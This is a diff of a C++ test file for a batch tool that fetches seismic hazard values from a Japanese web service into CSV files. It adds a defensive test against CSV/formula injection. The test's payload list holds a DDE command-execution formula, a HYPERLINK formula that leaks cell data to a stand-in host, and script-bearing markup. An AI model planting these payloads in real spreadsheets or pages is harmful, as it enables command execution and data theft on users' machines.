@@ -13,6 +13,7 @@
 #include "tests/support/TempSettings.h"
 
 #include <QDateTime>
+#include <QDir>
 #include <QFile>
 #include <QLocale>
 #include <QProcess>
@@ -87,9 +88,10 @@ TAsked Asked(const std::string& target) {
     return asked;
 }
 
-// "31.3" for latitude 31 under version 3: every value tells where it came from.
+// "3.31" for latitude 31 under version 3: every value tells where it came from, and is a factor
+// the batch takes (from 0 to 10).
 std::string ValueFor(int latitude, int version) {
-    return std::to_string(latitude) + "." + std::to_string(version);
+    return std::to_string(version) + "." + std::to_string(latitude);
 }
 
 FakeHazardService::Handler Answering() {
@@ -219,8 +221,8 @@ TEST_F(RemoteBatch, TheLocalColumnsAreTheLocalBatchs) {
         fields.erase(fields.begin() + 8, fields.begin() + 10); // the two service columns
         EXPECT_EQ(fields, Fields(localLines[i]));
     }
-    EXPECT_EQ(Fields(remoteLines[1])[8], "31.1");
-    EXPECT_EQ(Fields(remoteLines[2])[9], "36.2"); // 35.5 rounds to 36 in Asked()
+    EXPECT_EQ(Fields(remoteLines[1])[8], "1.31");
+    EXPECT_EQ(Fields(remoteLines[2])[9], "2.36"); // 35.5 rounds to 36 in Asked()
 }
 
 TEST_F(RemoteBatch, TheWindowsServiceSettingUnlessOverridden) {
@@ -229,7 +231,7 @@ TEST_F(RemoteBatch, TheWindowsServiceSettingUnlessOverridden) {
     const QString input = Write("sites.csv", Sites({30}));
     const ToolRun run = RunTool({"--csv", input, "--remote", "--versions", "3"});
     ASSERT_EQ(run.Exit, 0) << run.Err;
-    EXPECT_EQ(Fields(Lines(run.Out)[1])[8], "30.3");
+    EXPECT_EQ(Fields(Lines(run.Out)[1])[8], "3.30");
     ASSERT_EQ(service.RequestCount(), 1u);
     EXPECT_EQ(service.Requests()[0].target,
               "/map/api/sstrct/V3/meshinfo.gml?position=139.5,30&epsg=4326");
@@ -246,7 +248,7 @@ TEST_F(RemoteBatch, PositionsOutsideJapanOrUnreadableAreNotAsked) {
         EXPECT_EQ(Fields(lines[i])[8], "") << lines[i];
         EXPECT_EQ(Fields(lines[i])[9], "error") << lines[i];
     }
-    EXPECT_EQ(Fields(lines[4])[8], "46.1"); // both ends included, as in the window
+    EXPECT_EQ(Fields(lines[4])[8], "1.46"); // both ends included, as in the window
     ASSERT_EQ(service.RequestCount(), 1u);
 }
 
@@ -269,7 +271,7 @@ TEST_F(RemoteBatch, OnlyUnavailableTimedOutAndBrokenRequestsAreAskedAgain) {
          4,
          2,
          0,
-         "30.1",
+         "1.30",
          "ok",
          ""},
         {"429 then an answer",
@@ -277,16 +279,16 @@ TEST_F(RemoteBatch, OnlyUnavailableTimedOutAndBrokenRequestsAreAskedAgain) {
          4,
          2,
          0,
-         "30.1",
+         "1.30",
          "ok",
          ""},
-        {"connection closed, then an answer", {FakeReply::NoReply()}, 4, 2, 0, "30.1", "ok", ""},
+        {"connection closed, then an answer", {FakeReply::NoReply()}, 4, 2, 0, "1.30", "ok", ""},
         {"reset mid-body, then an answer",
          {FakeReply::ResetMidBody(TestSupport::MeshInfoBody("9.99"), 10)},
          4,
          2,
          0,
-         "30.1",
+         "1.30",
          "ok",
          ""},
         {"503 every time",
@@ -299,7 +301,16 @@ TEST_F(RemoteBatch, OnlyUnavailableTimedOutAndBrokenRequestsAreAskedAgain) {
          "",
          "unanswered",
          "jshis_v1: no answer after 3 tries: ...503 Service Unavailable"},
-        {"404 over the sea", {FakeReply::Status(404, "Not Found")}, 4, 1, 0, "", "ok", ""},
+        // Over the sea: no data, and (the only request of the run) a run the service knew nothing
+        // of, which a wrong service address gives too.
+        {"404 over the sea",
+         {FakeReply::Status(404, "Not Found")},
+         4,
+         1,
+         6,
+         "",
+         "no_data",
+         "jshis_v1: the service has no data at this position (404)"},
         {"500",
          {FakeReply::Status(500, "Internal Server Error")},
          4,
@@ -393,7 +404,8 @@ TEST_F(RemoteBatch, ResumeAsksOnlyForWhatIsMissing) {
         asked.push_back(Asked(request.target).Latitude);
     std::sort(asked.begin(), asked.end());
     EXPECT_EQ(asked, (std::vector<int>{31, 31, 33, 33}));
-    EXPECT_FALSE(QFile::exists(File("out.csv.part")));
+    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), (QStringList{"out.csv", "sites.csv"}))
+        << "a part file left behind";
 
     // Nothing is missing any more: nothing is asked.
     service.ClearRequests();
@@ -757,7 +769,15 @@ TEST(ProgressLine, DoneTotalRateAndTimeLeft) {
 std::string ServiceText(const std::string& column, int latitude) {
     if (latitude == 33 && (column.ends_with("_avs") || column == "t30_i60_ps"))
         return "";
-    return column + " " + std::to_string(latitude) + (column.ends_with("_jname") ? " 台地" : "");
+    const std::string lat = std::to_string(latitude);
+    if (column.starts_with("t30_i")) // a probability: "0.4535" for t30_i45_ps at 35
+        return "0." + column.substr(5, 2) + lat;
+    const std::string version = column.substr(7, 1); // jshis_v<N>...
+    if (column.ends_with("_avs"))                    // m/s: "435" for version 4 at 35
+        return version + lat;
+    if (column.ends_with("_jcode") || column.ends_with("_jname")) // texts
+        return column + " " + lat + (column.ends_with("_jname") ? " 台地" : "");
+    return version + "." + lat; // the factor
 }
 
 bool AsksTheHazard(const std::string& target) {
@@ -941,8 +961,11 @@ TEST_F(RemoteBatch, AGeoJsonReplyThatIsNoGoodFeatureFailsItsValues) {
             const bool lost = (k >= 2) == c.Hazard && (!c.Error.empty() || overTheSea);
             EXPECT_EQ(fields[8 + k], lost ? "" : ServiceText(columns[k], 30)) << columns[k];
         }
-        EXPECT_EQ(fields[14], c.Error.empty() ? "ok" : "unanswered");
-        EXPECT_EQ(fields[15], c.Error);
+        // Over the sea, the service has no data: said in the error column, the row no_data.
+        EXPECT_EQ(fields[14], overTheSea ? "no_data" : c.Error.empty() ? "ok" : "unanswered");
+        EXPECT_EQ(fields[15], overTheSea ? "t30_i45_ps, t30_i50_ps, t30_i55_ps, t30_i60_ps: the "
+                                           "service has no data at this position (404)"
+                                         : c.Error);
     }
 }
 
@@ -1005,6 +1028,104 @@ TEST_F(RemoteBatch, UsageErrors) {
         EXPECT_EQ(run.Exit, 2);
         EXPECT_EQ(run.Out, "");
         EXPECT_EQ(service.RequestCount(), 0u);
+    }
+}
+
+// Cells of ours, as an independent reader (Python's csv module) sees the file: for every row, the
+// cells after the list's own `own` columns, one per line, rows separated by an empty line.
+std::string CellsAfter(const QString& path, int own) {
+    QProcess python;
+    python.start(QStringLiteral("python3"),
+                 {"-c",
+                  "import csv, sys\n"
+                  "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                  "    rows = list(csv.reader(f))\n"
+                  "for row in rows[1:]:\n"
+                  "    print(repr(row[:int(sys.argv[2])]))\n"
+                  "    for cell in row[int(sys.argv[2]):]:\n"
+                  "        print(repr(cell))\n"
+                  "    print()\n",
+                  path, QString::number(own)});
+    python.waitForFinished(30000);
+    return python.readAllStandardOutput().toStdString();
+}
+
+// A service that answers formulas, numbers out of range and markup in every field of every
+// reply: what reaches the output is a number in its range, or nothing with the reason, and no
+// cell of ours begins with a character a spreadsheet evaluates. The list's own cells, a formula
+// among them, stay byte for byte.
+TEST_F(RemoteBatch, NoValueFromTheServiceBecomesAFormula) {
+    const QByteArray list = "lat,lon,note\n35,139.5,=SUM(A1:A9)\n36,139.5,-5\n";
+    const QString input = Write("sites.csv", list);
+    const std::vector<std::string> hostile = {
+        "=cmd|' /C calc'!A0",
+        "=HYPERLINK(\"http://example.invalid/?leak=\"&A2,\"扇状地\")",
+        "+1.5",
+        "-1.5",
+        "@SUM(A1)",
+        "\t=1+1",
+        "\r=1+1",
+        "<b onmouseover=alert(1)>1.5</b>",
+        "99999",
+        "1e1000000",
+        "0." + std::string(100, '0') + "1",
+        " 1.5",
+        "NaN",
+    };
+    for (const std::string& text : hostile) {
+        SCOPED_TRACE(text);
+        service.SetHandler([&](const RecordedRequest& request) {
+            if (request.target.find("/meshinfo.geojson?") == std::string::npos)
+                return FakeReply::Ok(TestSupport::MeshInfoBody(text));
+            std::vector<std::pair<std::string, std::string>> properties;
+            for (const char* name : {"ARV", "AVS", "JCODE", "JNAME", "T30_I45_PS", "T30_I50_PS",
+                                     "T30_I55_PS", "T30_I60_PS"})
+                properties.emplace_back(name, text);
+            return FakeReply::Ok(
+                TestSupport::MeshInfoGeoJson(properties, TestSupport::QuarterCellAt(35, 139.5)));
+        });
+        for (const QStringList& asked : {QStringList{"--versions", "1,2"},
+                                         QStringList{"--versions", "4", "--fields",
+                                                     "arv,avs,jcode,jname", "--hazard", "Y2024"}}) {
+            SCOPED_TRACE(asked.join(QLatin1Char(' ')).toStdString());
+            const ToolRun run =
+                RunTool(Remote(input, asked + QStringList{"--gap", "0", "-o", File("out.csv")}));
+            const std::string out = Read("out.csv");
+            ASSERT_NE(out.find('\n'), std::string::npos) << run.Err;
+            // The list's own lines, byte for byte, at the start of each row.
+            EXPECT_NE(out.find("\n35,139.5,=SUM(A1:A9),"), std::string::npos) << out;
+            EXPECT_NE(out.find("\n36,139.5,-5,"), std::string::npos) << out;
+            const std::string cells = CellsAfter(File("out.csv"), 3);
+            ASSERT_FALSE(cells.empty());
+            for (const std::string& cell : Lines(cells)) {
+                if (cell.empty() || cell[0] == '[')
+                    continue; // between rows, and the list's own cells
+                // repr() of a cell: its first character after the opening quote.
+                ASSERT_GE(cell.size(), 2u);
+                const char first = cell[1];
+                const bool formula = first == '=' || first == '+' || first == '-' || first == '@' ||
+                                     cell.starts_with("'\\t") || cell.starts_with("'\\r") ||
+                                     cell.starts_with("\"\\t") || cell.starts_with("\"\\r");
+                EXPECT_FALSE(formula) << cell;
+            }
+            // None of these is a plain number in its range: no value, and the row says why.
+            const std::vector<std::string> lines = Lines(out);
+            ASSERT_EQ(lines.size(), 3u) << out;
+            const std::vector<std::string> names = Fields(lines[0]);
+            const std::size_t firstValue = static_cast<std::size_t>(
+                std::find_if(names.begin(), names.end(),
+                             [](const std::string& name) { return name.starts_with("jshis_v"); }) -
+                names.begin());
+            ASSERT_LT(firstValue, names.size()) << lines[0];
+            for (const std::string& line : {lines[1], lines[2]}) {
+                const std::vector<std::string> fields = Fields(line);
+                EXPECT_EQ(fields[fields.size() - 2], "unanswered") << line;
+                EXPECT_NE(fields.back().find("the reply's value is no number from 0 to "),
+                          std::string::npos)
+                    << line;
+                EXPECT_EQ(fields[firstValue], "") << line; // the first version's factor
+            }
+        }
     }
 }
 
